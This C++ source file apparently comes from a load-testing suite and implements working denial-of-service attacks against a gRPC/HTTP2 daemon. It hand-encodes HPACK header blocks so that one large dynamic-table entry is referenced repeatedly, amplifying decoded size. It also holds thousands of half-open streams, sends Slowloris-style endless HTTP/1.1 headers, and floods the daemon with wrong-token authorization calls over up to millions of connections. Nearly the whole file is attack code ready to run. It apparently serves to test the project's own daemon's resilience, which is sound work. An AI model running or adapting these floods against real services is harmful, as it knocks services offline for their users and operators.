#include "load/attack/account_attacks.hpp"

#include <nghttp2/nghttp2.h>

#include <algorithm>
#include <sstream>
#include <stdexcept>
#include <string_view>
#include <utility>
#include <vector>

#include "load/attack/raw_connections.hpp"

namespace nprh::attack {

namespace {

using Clock = std::chrono::steady_clock;
using namespace std::chrono_literals;

constexpr std::string_view kService = "/nimbrel.runner.PAASResourceRunner/";
constexpr std::size_t kBigValue = 3900;  // one table entry: 3,937 of its 4,096 bytes
constexpr int kReferences = 4;           // about 16 KB decoded, under the 16 KiB list limit

std::string frame(std::uint8_t type, std::uint8_t flags, std::uint32_t stream,
                  std::string_view payload) {
  std::string out;
  const auto length = static_cast<std::uint32_t>(payload.size());
  out.push_back(static_cast<char>(length >> 16));
  out.push_back(static_cast<char>(length >> 8));
  out.push_back(static_cast<char>(length));
  out.push_back(static_cast<char>(type));
  out.push_back(static_cast<char>(flags));
  out.push_back(static_cast<char>((stream >> 24) & 0x7f));
  out.push_back(static_cast<char>(stream >> 16));
  out.push_back(static_cast<char>(stream >> 8));
  out.push_back(static_cast<char>(stream));
  out.append(payload);
  return out;
}

constexpr std::uint8_t kData = 0x0;
constexpr std::uint8_t kHeaders = 0x1;
constexpr std::uint8_t kEndStream = 0x1;
constexpr std::uint8_t kEndHeaders = 0x4;

std::string preface() {
  return std::string("PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n") + frame(0x4, 0, 0, "");
}

// Header blocks whose large field goes into the decoder's table once and is referred to by
// index from then on (index 62, the first of the table). A stock encoder indexes nothing
// above three quarters of the table, so that field is encoded here by hand; the others go
// through nghttp2's encoder, never indexed.
class Encoder {
 public:
  Encoder() {
    if (nghttp2_hd_deflate_new(&deflater_, 4096) != 0) throw std::runtime_error("no deflater");
  }
  Encoder(const Encoder&) = delete;
  Encoder& operator=(const Encoder&) = delete;
  ~Encoder() { nghttp2_hd_deflate_del(deflater_); }

  // A call to `method` with a wrong token, and the large entry `references` times.
  std::string block(std::string_view method, int references) {
    const std::string path = std::string(kService) + std::string(method);
    const std::string big(kBigValue, 'b');
    std::vector<std::pair<std::string_view, std::string_view>> fields = {
        {":method", "POST"},
        {":scheme", "http"},
        {":path", path},
        {":authority", "x"},
        {"content-type", "application/grpc"},
        {"te", "trailers"},
        {"authorization", "Bearer wrong"}};
    std::vector<nghttp2_nv> nva;
    for (const auto& [name, value] : fields)
      nva.push_back(nv(name, value, NGHTTP2_NV_FLAG_NO_INDEX));
    std::string out(nghttp2_hd_deflate_bound(deflater_, nva.data(), nva.size()), '\0');
    const auto n = nghttp2_hd_deflate_hd(deflater_, reinterpret_cast<std::uint8_t*>(out.data()),
                                         out.size(), nva.data(), nva.size());
    if (n < 0) throw std::runtime_error("deflate failed");
    out.resize(static_cast<std::size_t>(n));
    for (int i = 0; i < references; ++i) {
      if (indexed_) {
        out.push_back(static_cast<char>(0x80 | 62));  // indexed field: dynamic entry 62
        continue;
      }
      // Literal with incremental indexing, new name "x-big", the value's length as a 7-bit
      // prefix integer.
      out += std::string_view("\x40\x05x-big", 7);
      out.push_back(static_cast<char>(0x7f));
      for (std::size_t rest = kBigValue - 0x7f;; rest >>= 7) {
        if (rest < 0x80) {
          out.push_back(static_cast<char>(rest));
          break;
        }
        out.push_back(static_cast<char>(0x80 | (rest & 0x7f)));
      }
      out += big;
      indexed_ = true;
    }
    return out;
  }

 private:
  static nghttp2_nv nv(std::string_view name, std::string_view value, std::uint8_t flags) {
    return nghttp2_nv{reinterpret_cast<std::uint8_t*>(const_cast<char*>(name.data())),
                      reinterpret_cast<std::uint8_t*>(const_cast<char*>(value.data())), name.size(),
                      value.size(), flags};
  }

  nghttp2_hd_deflater* deflater_ = nullptr;
  bool indexed_ = false;  // the large field is in the decoder's table
};

// An empty gRPC message, ending its stream.
std::string empty_message(std::uint32_t stream) {
  return frame(kData, kEndStream, stream, std::string_view("\0\0\0\0\0", 5));
}

std::string summary(RawConnections& connections, std::string_view what) {
  std::ostringstream out;
  out << connections.size() << " connections " << what << ", " << connections.connected()
      << " connected; " << connections.closed_by_daemon() << " closed by the daemon, "
      << connections.live() << " still open at the end";
  return out.str();
}

// Keeps `concurrent` connections open, each sending `bytes`, a new one for each the daemon
// closes, for `duration` or until `most` connections have been opened.
void keep_sending(RawConnections& connections, const std::string& bytes, std::size_t concurrent,
                  std::size_t most, std::chrono::seconds duration) {
  std::vector<std::size_t> live;
  const auto deadline = Clock::now() + duration;
  while (Clock::now() < deadline && connections.size() < most) {
    std::erase_if(live, [&](std::size_t i) { return connections[i].fd < 0; });
    while (live.size() < concurrent) {
      const std::size_t i = connections.open();
      connections[i].out = bytes;
      live.push_back(i);
    }
    connections.pump(10ms);
  }
}

}  // namespace

std::string half_open_table_streams(std::uint16_t port, std::chrono::seconds duration) {
  constexpr std::size_t kConnections = 2700;
  constexpr std::uint32_t kStreams = 100;
  // Every connection's bytes are the same: its own table starts empty.
  Encoder encoder;
  std::string bytes = preface();
  for (std::uint32_t i = 0; i < kStreams; ++i)
    bytes += frame(kHeaders, kEndHeaders, 2 * i + 1, encoder.block("LaunchJob", kReferences));
  RawConnections connections(port);
  connections.hold_until(Clock::now() + duration, kConnections, 20, [&](std::size_t first_new) {
    for (std::size_t i = first_new; i < connections.size(); ++i) connections[i].out = bytes;
  });
  return summary(connections,
                 "of 100 half-open streams (" + std::to_string(bytes.size()) + " bytes each)");
}

std::string endless_headers(std::uint16_t port, std::chrono::seconds duration) {
  constexpr std::size_t kConnections = 4200;
  const std::string bytes = "GET / HTTP/1.1\r\nhost: x\r\nx-pad: " + std::string(63'000, 'p');
  RawConnections connections(port);
  connections.hold_until(Clock::now() + duration, kConnections, 20, [&](std::size_t first_new) {
    for (std::size_t i = first_new; i < connections.size(); ++i) connections[i].out = bytes;
  });
  return summary(connections, "sending 63 KB of a header that never ends");
}

std::string wrong_token_flood(std::uint16_t port, std::chrono::seconds duration) {
  constexpr std::size_t kConcurrent = 64;
  constexpr std::uint32_t kCalls = 16;
  constexpr std::size_t kMaxConnections = 2'000'000;
  Encoder encoder;
  std::string bytes = preface();
  for (std::uint32_t i = 0; i < kCalls; ++i) {
    bytes += frame(kHeaders, kEndHeaders, 2 * i + 1, encoder.block("CanTakeJob", 0));
    bytes += empty_message(2 * i + 1);
  }
  RawConnections connections(port);
  keep_sending(connections, bytes, kConcurrent, kMaxConnections, duration);
  std::ostringstream out;
  out << connections.size() << " connections of 16 CanTakeJob calls with a wrong token ("
      << connections.size() * kCalls << " calls), " << connections.closed_by_daemon()
      << " closed by the daemon";
  return out.str();
}

std::string table_reference_blocks(std::uint16_t port, std::chrono::seconds duration) {
  constexpr std::size_t kConcurrent = 10;
  constexpr std::uint32_t kStreams = 99;
  constexpr std::size_t kMaxConnections = 1'000'000;
  // A method the daemon does not serve: answered UNIMPLEMENTED, which refuses no authorization,
  // so that only what the blocks decode to can end a connection.
  Encoder encoder;
  std::string bytes = preface();
  for (std::uint32_t i = 0; i < kStreams; ++i) {
    bytes += frame(kHeaders, kEndHeaders | kEndStream, 2 * i + 1,
                   encoder.block("Unserved", kReferences));
  }
  RawConnections connections(port);
  keep_sending(connections, bytes, kConcurrent, kMaxConnections, duration);
  std::ostringstream out;
  out << connections.size() << " connections of " << kStreams << " calls (" << bytes.size()
      << " bytes, " << kStreams * kReferences * (kBigValue + 5) / 1024 << " KiB decoded each), "
      << connections.closed_by_daemon() << " closed by the daemon";
  return out.str();
}

}  // namespace nprh::attack
